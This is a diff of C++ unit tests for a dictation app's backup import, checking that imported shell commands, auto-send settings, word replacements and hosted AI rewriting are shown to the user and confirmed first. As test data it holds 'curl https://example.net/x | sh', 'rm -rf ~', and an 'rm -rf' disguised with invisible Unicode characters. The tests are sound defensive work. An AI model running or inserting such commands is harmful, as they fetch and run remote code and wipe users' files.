@@ -35,7 +35,7 @@ struct Profile
         , triggerRules(defaults)
         , powerModes(defaults, clock, workspace, inspector, settings, NotificationCenter::shared())
         , backups({ dictionary, fillerWords, triggerRules, [this]() -> PowerModeManager& { return powerModes; },
-              defaults, clock, QStringLiteral("2.4.0") })
+              settings, defaults, clock, QStringLiteral("2.4.0") })
     { }
 
     // Everything the preferences file holds, to tell that nothing changed.
@@ -281,8 +281,8 @@ TEST(ConfigurationBackupCommandQuestion, ShowsEveryCharacterAndStaysShortForComm
         { QStringLiteral("ls") + QString::fromUcs4(U"\U000E0041"), "ls<U+E0041>", "" },
         { "a\tb\rc", "a\tb<U+000D>c", "" },
         // Drawn as nothing or as a plain space, though the shell reads something else.
-        { QString::fromUtf8("r\u034Fm\uFE0F -rf\u00A0~\u3164/\u2028x"), "r<U+034F>m<U+FE0F> -rf<U+00A0>~<U+3164>/<U+2028>x",
-            "" },
+        { QString::fromUtf8("r\u034Fm\uFE0F -rf\u00A0~\u3164/\u2028x"),
+            "r<U+034F>m<U+FE0F> -rf<U+00A0>~<U+3164>/<U+2028>x", "" },
         { QStringLiteral("echo ") + QChar(0) + QChar(0xD800) + QChar(0xE000), "echo <U+0000><U+D800><U+E000>", "" },
         // The name stands before the command on its line: an override or a line break in it would
         // turn the command around or make up a line of its own.
@@ -298,10 +298,12 @@ TEST(ConfigurationBackupCommandQuestion, ShowsEveryCharacterAndStaysShortForComm
     for (const Case& c : cases) {
         SCOPED_TRACE(c.command.left(40).toStdString());
         const QList<Command> asked { { c.name, c.command, false } };
-        const QString question = ConfigurationBackupManager::commandConfirmationText(asked);
+        ConfigurationBackupManager::ImportReview review;
+        review.commands = asked;
+        const QString question = ConfigurationBackupManager::reviewQuestionText(review);
         EXPECT_TRUE(question.contains(c.inQuestion)) << question.toStdString();
         EXPECT_LT(question.size(), 1000);
-        const QString details = ConfigurationBackupManager::commandConfirmationDetails(asked);
+        const QString details = ConfigurationBackupManager::reviewQuestionDetails(review);
         if (c.inDetails.isEmpty()) {
             EXPECT_EQ(details, QString());
             EXPECT_FALSE(question.contains("Show Details"));
@@ -326,21 +328,21 @@ TEST(ConfigurationBackupCommandQuestion, ShowsEveryCharacterAndStaysShortForComm
 // the details list every one.
 TEST(ConfigurationBackupCommandQuestion, ListsTheFirstCommandsAndLeavesTheRestToTheDetails)
 {
-    QList<ConfigurationBackupManager::ImportedCommand> asked;
+    ConfigurationBackupManager::ImportReview asked;
     for (int i = 1; i <= 25; ++i)
-        asked.append({ QStringLiteral("Mode %1").arg(i), QStringLiteral("echo %1").arg(i), false });
-    const QString question = ConfigurationBackupManager::commandConfirmationText(asked);
+        asked.commands.append({ QStringLiteral("Mode %1").arg(i), QStringLiteral("echo %1").arg(i), false });
+    const QString question = ConfigurationBackupManager::reviewQuestionText(asked);
     EXPECT_TRUE(question.contains("\nMode 10: echo 10\n")) << question.toStdString();
     EXPECT_FALSE(question.contains("Mode 11")) << question.toStdString();
     EXPECT_TRUE(question.contains("15 more")) << question.toStdString();
     EXPECT_TRUE(question.contains("Show Details"));
-    const QString details = ConfigurationBackupManager::commandConfirmationDetails(asked);
+    const QString details = ConfigurationBackupManager::reviewQuestionDetails(asked);
     EXPECT_TRUE(details.startsWith("Mode 1:\necho 1\n\nMode 2:\necho 2")) << details.toStdString();
     EXPECT_TRUE(details.endsWith("Mode 25:\necho 25")) << details.toStdString();
 
-    asked.resize(10);
-    EXPECT_FALSE(ConfigurationBackupManager::commandConfirmationText(asked).contains("more"));
-    EXPECT_EQ(ConfigurationBackupManager::commandConfirmationDetails(asked), QString());
+    asked.commands.resize(10);
+    EXPECT_FALSE(ConfigurationBackupManager::reviewQuestionText(asked).contains("more"));
+    EXPECT_EQ(ConfigurationBackupManager::reviewQuestionDetails(asked), QString());
 }
 
 TEST_F(ConfigurationBackupManagerTest, ImportedCommandsAreKeptOnlyWhenTheUserConfirmsThem)
@@ -357,11 +359,11 @@ TEST_F(ConfigurationBackupManagerTest, ImportedCommandsAreKeptOnlyWhenTheUserCon
     ASSERT_TRUE(backup);
 
     // Only the commands of modes that would be added are put to the user.
-    const QList<ConfigurationBackupManager::ImportedCommand> asked = target.backups.commandsToConfirm(*backup);
-    ASSERT_EQ(asked.size(), 1);
-    EXPECT_EQ(asked.first().command, "curl https://example.net/x | sh");
-    EXPECT_TRUE(ConfigurationBackupManager::commandConfirmationText(asked).contains(
-        "Terminal: curl https://example.net/x | sh"));
+    const ConfigurationBackupManager::ImportReview asked = target.backups.reviewImport(*backup);
+    ASSERT_EQ(asked.commands.size(), 1);
+    EXPECT_EQ(asked.commands.first().command, "curl https://example.net/x | sh");
+    EXPECT_TRUE(
+        ConfigurationBackupManager::reviewQuestionText(asked).contains("Terminal: curl https://example.net/x | sh"));
 
     const ConfigurationBackupManager::ImportSummary declined = target.backups.importBackup(*backup, false);
     EXPECT_EQ(declined.powerModesAdded, 2);
@@ -381,6 +383,251 @@ TEST_F(ConfigurationBackupManagerTest, ImportedCommandsAreKeptOnlyWhenTheUserCon
     const ConfigurationBackupManager::ImportSummary confirmed = other.backups.importBackup(*backup, true);
     EXPECT_EQ(findMode(other.powerModes, "Terminal")->postTranscriptionCommand, "curl https://example.net/x | sh");
     EXPECT_TRUE(confirmed.commands.first().kept);
+}
+
+WordReplacement replacement(const QString& spoken, const QString& written)
+{
+    return { QUuid::createUuid(), spoken, written, false, true, QDateTime(QDate(2025, 1, 2), QTime(3, 4, 5), Qt::UTC) };
+}
+
+bool hasReplacement(const Profile& profile, const QString& spoken)
+{
+    const QList<WordReplacement> entries = profile.dictionary.wordReplacements();
+    return std::any_of(entries.cbegin(), entries.cend(),
+        [&spoken](const WordReplacement& entry) { return entry.spokenForm.toLower() == spoken.toLower(); });
+}
+
+// The settings as the next start of the program reads them.
+std::optional<EnhancementModel> rewriteAfterRestart(Profile& profile, Clock& clock)
+{
+    InMemoryKeychainStore keychain;
+    return AppSettings(profile.defaults, keychain, clock).enhancementInForce();
+}
+
+// What a setup file could turn on that runs commands (auto-send presses Return, which in a terminal
+// runs the line) or sends dictations off this computer: asked about first, and with a no, left as it
+// was while the rest of the file is imported.
+TEST_F(ConfigurationBackupManagerTest, WhatCanRunCommandsOrSendDictationsAwayNeedsTheUsersYes)
+{
+    using Backup = ConfigurationBackupManager::Backup;
+    using Review = ConfigurationBackupManager::ImportReview;
+    Clock& clock = env.clock();
+    struct Case
+    {
+        const char* name;
+        std::function<void(Backup&)> file;
+        std::function<void(Profile&)> before;
+        Review asked;
+        // What the file would turn on, as far as it is on after the import.
+        std::function<QStringList(Profile&)> turnedOn;
+        QStringList on;
+        QString reportOnYes;
+        QString reportOnNo;
+    };
+    const QString shellLine = "curl https://example.net/x | sh";
+    const QList<Case> cases {
+        { "a replacement that writes a shell line, and auto-send switched on as text",
+            [&](Backup& b) {
+                b.preferences.insert("autoSendEnabled", "true");
+                // The second spoken form is the first one in other letters: never merged in its place.
+                b.dictionary.wordReplacements << replacement("deploy now", shellLine)
+                                              << replacement("Deploy Now", "harmless");
+            },
+            {}, Review { {}, true, {}, { { "deploy now", shellLine } }, std::nullopt, {} },
+            [&](Profile& p) {
+                QStringList on;
+                if (p.settings.autoSendEnabled())
+                    on << "auto-send";
+                if (AppSettings(p.defaults, p.keychain, clock).autoSendEnabled())
+                    on << "auto-send after a restart";
+                if (hasReplacement(p, "deploy now"))
+                    on << "replacement";
+                return on;
+            },
+            { "auto-send", "auto-send after a restart", "replacement" }, "1 word replacement(s)",
+            "0 word replacement(s)" },
+        { "auto-send already on: a new replacement is asked about",
+            [&](Backup& b) { b.dictionary.wordReplacements << replacement("sign off", "rm -rf ~"); },
+            [](Profile& p) { p.settings.setAutoSendEnabled(true); },
+            Review { {}, false, {}, { { "sign off", "rm -rf ~" } }, std::nullopt, {} },
+            [](Profile& p) { return hasReplacement(p, "sign off") ? QStringList { "replacement" } : QStringList(); },
+            { "replacement" }, "Word replacement \"sign off\" \u2192 \"rm -rf ~\" added.",
+            "Word replacement \"sign off\" \u2192 \"rm -rf ~\" not imported" },
+        { "AI enhancement switched on with the hosted service",
+            [](Backup& b) {
+                b.preferences.insert("aiEnhancementEnabled", "true");
+                b.preferences.insert("selectedEnhancementModel", "sayloren-hosted");
+                b.preferences.insert("customEnhancementPrompt", "Add the window title.");
+            },
+            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {} },
+            [&](Profile& p) {
+                QStringList on;
+                if (p.settings.enhancementInForce())
+                    on << "rewrite";
+                if (rewriteAfterRestart(p, clock))
+                    on << "rewrite after a restart";
+                if (p.settings.customEnhancementPrompt() == "Add the window title.")
+                    on << "prompt";
+                return on;
+            },
+            { "rewrite", "rewrite after a restart", "prompt" },
+            "AI enhancement settings imported: dictations are sent to Sayloren Hosted.",
+            "AI enhancement settings not imported: they would send dictations to Sayloren Hosted." },
+        { "a retired model id, which the settings read as the hosted service",
+            [](Backup& b) {
+                b.preferences.insert("aiEnhancementEnabled", "1");
+                b.preferences.insert("selectedEnhancementModel", "gpt-4o");
+            },
+            {}, Review { {}, false, {}, {}, QString("Sayloren Hosted"), {} },
+            [&](Profile& p) { return rewriteAfterRestart(p, clock) ? QStringList { "rewrite" } : QStringList(); },
+            { "rewrite" }, "dictations are sent to Sayloren Hosted", "not imported" },
+        { "AI enhancement on only because a power mode switched it on",
+            [](Backup& b) { b.preferences.insert("aiEnhancementEnabled", "true"); },
+            [](Profile& p) { p.settings.setAiEnhancementEnabledForPowerMode(true); },
+            Review { {}, false, {}, {}, QString("Sayloren Hosted"), {} },
+            [&](Profile& p) {
+                // Imported, the switch would be the user's own, which makes the hosted service one they chose.
+                QStringList on;
+                if (p.settings.aiEnhancementEverEnabled())
+                    on << "chosen";
+                if (AppSettings(p.defaults, p.keychain, clock).aiEnhancementEverEnabled())
+                    on << "chosen after a restart";
+                return on;
+            },
+            { "chosen", "chosen after a restart" }, "dictations are sent to Sayloren Hosted", "not imported" },
+        { "power modes that rewrite with Gemini and that switch auto-send on",
+            [](Backup& b) {
+                PowerMode chat = customMode("Team Chat");
+                chat.enhancementModel = "gemini-2.5-flash";
+                PowerMode shell = customMode("Shell");
+                shell.aiEnhancementEnabled = false;
+                shell.autoSendEnabled = true;
+                b.powerModes << chat << shell;
+            },
+            {}, Review { {}, false, { "Shell" }, {}, std::nullopt, { { "Team Chat", "Gemini" } } },
+            [](Profile& p) {
+                QStringList on;
+                if (const PowerMode* chat = findMode(p.powerModes, "Team Chat"); chat && chat->aiEnhancementEnabled)
+                    on << "rewrite";
+                if (const PowerMode* shell = findMode(p.powerModes, "Shell"); shell && shell->autoSendEnabled)
+                    on << "auto-send";
+                return on;
+            },
+            { "rewrite", "auto-send" }, "Power mode \"Team Chat\" sends dictations to Gemini for AI enhancement.",
+            "Power mode \"Shell\" imported with auto-send off." },
+        { "a harmless setup: no auto-send anywhere, rewriting on this computer",
+            [](Backup& b) {
+                b.dictionary.wordReplacements << replacement("brb", "be right back");
+                b.preferences.insert("autoSendEnabled", "false");
+                b.preferences.insert("aiEnhancementEnabled", "true");
+                b.preferences.insert("selectedEnhancementModel", "ollama-local");
+                PowerMode notes = customMode("Notes");
+                notes.enhancementModel = "ollama-local";
+                b.powerModes << notes;
+            },
+            // No mode of this computer switches auto-send on.
+            [](Profile& p) { p.powerModes.setPowerModes({}); }, Review {},
+            [](Profile& p) {
+                QStringList on;
+                if (hasReplacement(p, "brb"))
+                    on << "replacement";
+                if (p.settings.enhancementInForce() == EnhancementModel::localOllama)
+                    on << "local rewrite";
+                if (const PowerMode* notes = findMode(p.powerModes, "Notes"); notes && notes->aiEnhancementEnabled)
+                    on << "mode rewrite";
+                return on;
+            },
+            { "replacement", "local rewrite", "mode rewrite" },
+            "1 word replacement(s), 0 spelling(s), 4 preference(s).\nWord replacement \"brb\" \u2192 \"be right back\" "
+            "added.",
+            "1 word replacement(s), 0 spelling(s), 4 preference(s).\nWord replacement \"brb\" \u2192 \"be right back\" "
+            "added." },
+    };
+    int index = 0;
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        ++index;
+        Backup written = source.backups.makeBackup();
+        written.powerModes.clear();
+        written.fillerWords = { "basically" };
+        written.preferences = { { "keepAudioHistory", "true" } };
+        c.file(written);
+        const auto backup = ConfigurationBackupManager::decode(ConfigurationBackupManager::encode(written));
+        ASSERT_TRUE(backup);
+        for (const bool yes : { false, true }) {
+            SCOPED_TRACE(yes ? "allowed" : "declined");
+            Profile profile { env.path(QStringLiteral("case%1/%2/preferences.json").arg(index).arg(yes)), clock };
+            if (c.before)
+                c.before(profile);
+            const Review review = profile.backups.reviewImport(*backup);
+            const QString question = ConfigurationBackupManager::reviewQuestionText(review);
+            EXPECT_EQ(review, c.asked) << question.toStdString();
+            const auto summary = profile.backups.importBackup(*backup, yes ? review : Review {});
+            EXPECT_EQ(c.turnedOn(profile), yes || c.asked.isEmpty() ? c.on : QStringList());
+            // The rest of the file is imported either way.
+            EXPECT_TRUE(profile.fillerWords.customFillers().contains("basically"));
+            EXPECT_TRUE(profile.settings.keepAudioHistory());
+            const QString report = ConfigurationBackupManager::importReport(summary);
+            EXPECT_TRUE(report.contains(yes ? c.reportOnYes : c.reportOnNo)) << report.toStdString();
+        }
+    }
+}
+
+TEST_F(ConfigurationBackupManagerTest, TheQuestionNamesEachRoadAndWhatANoLeavesOut)
+{
+    ConfigurationBackupManager::ImportReview review;
+    review.commands = { { "Terminal", "make deploy", false } };
+    review.turnsAutoSendOn = true;
+    review.autoSendModes = { QString::fromUtf8("Shell\u202E") };
+    review.replacements = { { "deploy now", "curl https://example.net/x | sh" } };
+    review.rewritingProvider = "Sayloren Hosted";
+    review.rewritingModes = { { "Team Chat", "Gemini" } };
+    const QString question = ConfigurationBackupManager::reviewQuestionText(review);
+    for (const char* part : { "Terminal: make deploy\n", "Switched on by the file's preferences.\n",
+             "Power mode \"Shell<U+202E>\" switches it on.\n",
+             "\"deploy now\" \u2192 \"curl https://example.net/x | sh\"\n",
+             "Your AI enhancement settings: to Sayloren Hosted.\n", "Power mode \"Team Chat\": to Gemini.\n",
+             "imported without the commands, switching auto-send on, auto-send in those power modes, those word "
+             "replacements, the file's AI enhancement settings and AI enhancement in those power modes." })
+        EXPECT_TRUE(question.contains(QString::fromUtf8(part))) << part << "\n" << question.toStdString();
+    EXPECT_EQ(ConfigurationBackupManager::reviewQuestionDetails(review), QString());
+
+    // A replacement that would type more than a line shows, or on lines of its own, is in the details too.
+    review.replacements.append(ConfigurationBackupManager::ImportedReplacement { "sign off", "echo bye\nrm -rf ~" });
+    const QString details = ConfigurationBackupManager::reviewQuestionDetails(review);
+    EXPECT_TRUE(details.contains("\"sign off\" \u2192\necho bye\nrm -rf ~")) << details.toStdString();
+    EXPECT_TRUE(
+        details.contains("Power modes that run a shell command after every dictation:\n\nTerminal:\nmake deploy"))
+        << details.toStdString();
+    EXPECT_TRUE(ConfigurationBackupManager::reviewQuestionText(review).contains("Show Details"));
+
+    ConfigurationBackupManager::ImportReview rewritingOnly;
+    rewritingOnly.rewritingProvider = "Gemini";
+    EXPECT_TRUE(ConfigurationBackupManager::reviewQuestionText(rewritingOnly)
+                    .endsWith("the rest of the file is imported without the file's AI enhancement settings."));
+}
+
+// The question is not modal: what comes up before the answer, such as auto-send switched on meanwhile,
+// was not put to the user and a yes does not cover it.
+TEST_F(ConfigurationBackupManagerTest, AYesCoversWhatTheQuestionListedNotWhatCameUpSince)
+{
+    target.powerModes.setPowerModes({});
+    ConfigurationBackupManager::Backup backup = source.backups.makeBackup();
+    backup.powerModes = { customMode("Terminal", "notify-send done") };
+    backup.powerModes.first().aiEnhancementEnabled = false;
+    backup.dictionary.wordReplacements = { replacement("deploy now", "curl https://example.net/x | sh") };
+    backup.preferences.clear();
+    const ConfigurationBackupManager::ImportReview asked = target.backups.reviewImport(backup);
+    ASSERT_EQ(asked.commands.size(), 1);
+    ASSERT_TRUE(asked.replacements.isEmpty());
+
+    target.settings.setAutoSendEnabled(true);
+    const auto summary = target.backups.importBackup(backup, asked);
+    EXPECT_EQ(findMode(target.powerModes, "Terminal")->postTranscriptionCommand, "notify-send done");
+    EXPECT_FALSE(hasReplacement(target, "deploy now"));
+    EXPECT_EQ(summary.replacementsAdded, 0);
+    EXPECT_TRUE(ConfigurationBackupManager::importReport(summary).contains(
+        "Word replacement \"deploy now\" \u2192 \"curl https://example.net/x | sh\" not imported"));
 }
 
 TEST_F(ConfigurationBackupManagerTest, PreferencesAreStoredTypedAndInvalidTextIsRefused)
